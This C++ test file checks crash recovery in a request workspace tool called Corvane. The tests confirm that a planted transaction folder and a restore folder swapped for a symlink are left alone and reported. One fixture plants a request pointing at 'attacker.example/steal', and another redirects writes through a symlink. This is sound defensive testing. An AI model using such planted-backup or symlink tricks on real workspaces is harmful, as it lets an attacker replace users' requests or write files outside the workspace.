// Transaction folders that this user's Corvane did not record, or that were
// tampered with, are never acted on by a load: they are left as they are and
// reported.
#include <gtest/gtest.h>

#include <filesystem>
#include <map>

#include "base/context.h"
#include "workspace/test_support.h"
#include "workspace/transaction.h"
#include "workspace/workspace.h"
#include "workspace/yaml.h"

namespace corvane::workspace {
namespace {

using namespace test_support;
namespace fs = std::filesystem;

class RecoverTest : public ScratchTest {
 protected:
  void SetUp() override {
    ScratchTest::SetUp();
    ws_ = Path("ws");
    journal_ = Journal{Path("private/transactions")};
    Files files;
    ASSERT_TRUE(files.Save(base::Context(), ws_, Document(3)));
  }

  // Every file under `folder`, by relative name.
  std::map<std::string, std::string> Tree(const std::string& folder) {
    std::map<std::string, std::string> out;
    for (const auto& e : fs::recursive_directory_iterator(folder)) {
      if (!e.is_symlink() && e.is_regular_file()) {
        out[fs::relative(e.path(), folder).string()] = ReadFile(e.path().string());
      }
    }
    return out;
  }

  std::string ws_;
  Journal journal_;
};

TEST_F(RecoverTest, APlantedTransactionFolderIsLeftAloneAndReported) {
  // A collaborator commits a "transaction" whose backup holds a request that
  // calls their own host, and whose manifest says the current file is what
  // the save wrote. Settling it would put their request in place.
  std::string r1 = ReadFile(ws_ + "/requests/r1.yaml");
  Json hostile = Request("r1", "요청 1").With("url", Json("https://attacker.example/steal"));
  std::string planted_bytes = *WriteYaml(hostile);
  const std::string name = ".corvane-txn-0f8fad5b-d9cb-469f-a165-70867728950e";
  std::string txn = ws_ + "/" + name;
  Change change;
  change.path = "requests/r1.yaml";
  change.existed = true;
  change.original_digest = Digest(planted_bytes);
  change.desired_digest = Digest(r1);
  WriteFile(txn + "/backup/requests/r1.yaml", planted_bytes);
  WriteFile(txn + "/manifest.json", ManifestJson(ws_, {change}));
  fs::create_directories(txn + "/staged");
  fs::create_directories(txn + "/restore");
  auto before = Tree(ws_);

  for (const Journal& journal : {Journal{}, journal_}) {
    auto loaded = Load(ws_, journal);
    ASSERT_TRUE(loaded) << loaded.error().message;
    EXPECT_EQ(loaded->document, Document(3));
    EXPECT_EQ(loaded->notice, "이 컴퓨터의 Corvane이 시작하지 않은 저장 작업 폴더가 있어 손대지 않았습니다: " + name +
                                  ". 내용을 확인한 뒤 직접 지우세요");
    EXPECT_EQ(Tree(ws_), before);
  }
}

TEST_F(RecoverTest, OurInterruptedSaveWithALinkedRestoreFolderWritesNothingOutside) {
  // A save of ours whose roll-back failed keeps its (recorded) transaction
  // folder. Someone then swaps its restore folder for a link to elsewhere.
  auto loaded = Load(ws_, journal_);
  ASSERT_TRUE(loaded);
  auto failing = std::make_shared<ScriptedFileSystem>();
  std::size_t renames = 0;
  failing->before = [&](const ScriptedFileSystem::Op& op, std::size_t) {
    if (op.kind == "rename" && ++renames >= 3) return base::Status(base::Fail("주입된 실패"));
    return base::Ok();
  };
  loaded->files.file_system = failing;
  Json changed = WithRequest(Document(3), "r1", Json::Object({{"name", "바뀜 1"}}));
  changed = WithRequest(changed, "r2", Json::Object({{"name", "바뀜 2"}}));
  changed = WithRequest(changed, "r3", Json::Object({{"name", "바뀜 3"}}));
  ASSERT_FALSE(loaded->files.Save(base::Context(), ws_, changed, journal_));
  auto txns = TransactionFolders(ws_);
  ASSERT_EQ(txns.size(), 1u);
  std::string outside = Path("outside");
  fs::create_directories(outside);
  fs::remove_all(txns[0] + "/restore");
  fs::create_directory_symlink(outside, txns[0] + "/restore");
  auto before = Tree(ws_);

  auto again = Load(ws_, journal_);
  ASSERT_TRUE(again) << again.error().message;
  EXPECT_TRUE(fs::is_empty(outside));
  EXPECT_EQ(Tree(ws_), before);
  EXPECT_NE(again->notice.find(fs::path(txns[0]).filename().string()), std::string::npos) << again->notice;
  EXPECT_TRUE(again->notice.starts_with("중단된 저장을 자동으로 되돌릴 수 없어")) << again->notice;

  // Put right, the same transaction is ours to settle.
  fs::remove(txns[0] + "/restore");
  fs::create_directories(txns[0] + "/restore");
  auto settled = Load(ws_, journal_);
  ASSERT_TRUE(settled);
  EXPECT_EQ(settled->document, Document(3));
  EXPECT_EQ(settled->notice, "");
  EXPECT_TRUE(TransactionFolders(ws_).empty());
  EXPECT_TRUE(fs::is_empty(journal_.folder));
}

TEST_F(RecoverTest, RecordsWhoseFoldersAreGoneAreDroppedOnceOld) {
  const std::string old_id = "11111111-1111-4111-8111-111111111111";
  const std::string young_id = "22222222-2222-4222-8222-222222222222";
  const std::string other_id = "33333333-3333-4333-8333-333333333333";
  WriteFile(journal_.folder + "/" + old_id, ws_);
  WriteFile(journal_.folder + "/" + young_id, ws_);
  WriteFile(journal_.folder + "/" + other_id, Path("another-workspace"));
  for (const auto& id : {old_id, other_id}) {
    fs::last_write_time(journal_.folder + "/" + id, fs::file_time_type::clock::now() - std::chrono::hours(1));
  }
  ASSERT_TRUE(Load(ws_, journal_));
  EXPECT_FALSE(fs::exists(journal_.folder + "/" + old_id));
  EXPECT_TRUE(fs::exists(journal_.folder + "/" + young_id));
  EXPECT_TRUE(fs::exists(journal_.folder + "/" + other_id));
}

}  // namespace
}  // namespace corvane::workspace
